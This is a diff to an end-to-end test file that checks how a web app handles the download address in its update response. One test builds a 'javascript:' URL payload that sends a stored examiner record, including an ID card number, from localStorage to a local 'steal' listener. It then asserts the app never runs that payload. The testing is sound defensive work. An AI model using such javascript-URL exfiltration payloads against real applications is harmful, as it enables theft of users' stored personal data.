@@ -1,12 +1,15 @@
 import { mkdtempSync, rmSync } from 'node:fs';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { tmpdir } from 'node:os';
 import { join } from 'node:path';
 import type { Browser } from 'playwright-core';
-import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest';
+import { afterAll, afterEach, beforeAll, describe, expect, inject, it } from 'vitest';
 import { buildApp, hasWaitingWorker, runningEntry, staticHost } from '../support/app_builds';
 import { AppModel } from '../support/app_model';
 import { launchBrowser, newAppPage } from '../support/browser';
-import { LoginPageModel } from '../support/login_page_model';
+import { LoginPageModel, OverlayModel } from '../support/login_page_model';
+import { serverRoute } from '../support/server_routes';
 
 const serverUrl = inject('serverUrl');
 // A port of its own for the switchable host; moves with E2E_PORT_BASE like the harness's ports.
@@ -68,6 +71,105 @@ describe('a new build of the web app', () => {
     await app.waitForApp();
     const [after] = await app.query('SELECT COUNT(*) AS teachers FROM teacher');
     expect(after).toEqual(before);
+    await context.close();
+  });
+});
+
+describe('the download address of the update answer', () => {
+  const appUrl = inject('appUrl');
+  // The stored examiner, as the preferences hold him after a login.
+  const examiner = { id: 1, name: '李建国', police_no: '100001', id_card: '110101198001011234' };
+  let browser: Browser;
+  let listener: Server;
+  let listenerUrl: string;
+  const heard: { url: string; referer: string | undefined }[] = [];
+
+  beforeAll(async () => {
+    // Another host: what reaches it has left the app.
+    listener = createServer((request, response) => {
+      heard.push({ url: request.url ?? '', referer: request.headers.referer });
+      response.writeHead(200, { 'Content-Type': 'text/plain', 'Access-Control-Allow-Origin': '*' });
+      response.end('package');
+    });
+    await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
+    listenerUrl = `http://127.0.0.1:${(listener.address() as AddressInfo).port}/`;
+    browser = await launchBrowser();
+  });
+
+  afterEach(async () => {
+    heard.length = 0;
+    await serverRoute(serverUrl, 'reset', {});
+  });
+
+  afterAll(async () => {
+    await browser?.close();
+    await new Promise<void>((resolve) => (listener ? listener.close(() => resolve()) : resolve()));
+  });
+
+  /** The index screen of a logged-in examiner, once the quiet check at start has asked the service. */
+  async function indexAfterQuietCheck() {
+    const { context, page } = await newAppPage(browser);
+    const app = new AppModel(page);
+    await app.seedPreferences({ TeacherModel: JSON.stringify(examiner) });
+    await app.open(appUrl);
+    await app.expectRoute('indexPage');
+    await expect
+      .poll(
+        async () =>
+          ((await serverRoute(serverUrl, 'requests')) as { endpoint: string }[]).map((r) => r.endpoint),
+        { timeout: 20000 },
+      )
+      .toContain('check');
+    return { context, page, app, overlays: new OverlayModel(page) };
+  }
+
+  it('a script address runs nothing: no offer, no request to another host, the app stays where it was', async () => {
+    const steal = `fetch('${listenerUrl}steal?'+encodeURIComponent(localStorage.getItem('CapacitorStorage.TeacherModel')))`;
+    await serverRoute(serverUrl, 'update', {
+      mode: 'newer',
+      versionName: '1.2.0',
+      downloadURL: `javascript:${steal}//`,
+    });
+    const { context, page, app, overlays } = await indexAfterQuietCheck();
+
+    await page.getByTestId('check-update-button').click();
+    await overlays.expectToast('发现新版本V1.2.0,但下载地址无效,请联系管理员获取新版本!');
+    expect(await overlays.alert().count()).toBe(0);
+    expect(heard).toEqual([]);
+    expect(page.url()).toBe(appUrl);
+    expect(context.pages()).toHaveLength(1);
+    await app.expectRoute('indexPage');
+
+    // The same script run in the page does reach the listener: had the app run it, the test would see it.
+    await page.evaluate(steal);
+    await expect.poll(() => heard.length).toBe(1);
+    expect(decodeURIComponent(heard[0].url)).toContain(examiner.id_card);
+    await context.close();
+  });
+
+  it('a web address opens in a window of its own, with no way back to the app and no referrer', async () => {
+    await serverRoute(serverUrl, 'update', {
+      mode: 'newer',
+      versionName: '1.2.0',
+      downloadURL: `${listenerUrl}apk/app.apk`,
+    });
+    const { context, page, app, overlays } = await indexAfterQuietCheck();
+    // The quiet check at start offers it already.
+    await overlays.expectAlert('发现新版本V1.2.0');
+    const opened = context.waitForEvent('page');
+    await overlays.answerAlert('发现新版本V1.2.0', '立即更新');
+    const download = await opened;
+    await download.waitForLoadState();
+
+    expect(new URL(download.url()).pathname).toBe('/apk/app.apk');
+    expect(new URL(download.url()).searchParams.get('attname')).toMatch(/V1\.2\.0\.apk$/);
+    expect(await download.evaluate(() => window.opener)).toBeNull();
+    // The browser also asks the other host for its icon; the package was asked for once.
+    const asked = heard.filter((request) => request.url.startsWith('/apk/'));
+    expect(asked).toHaveLength(1);
+    expect(asked[0].referer).toBeUndefined();
+    expect(page.url()).toBe(appUrl);
+    await app.expectRoute('indexPage');
     await context.close();
   });
 });
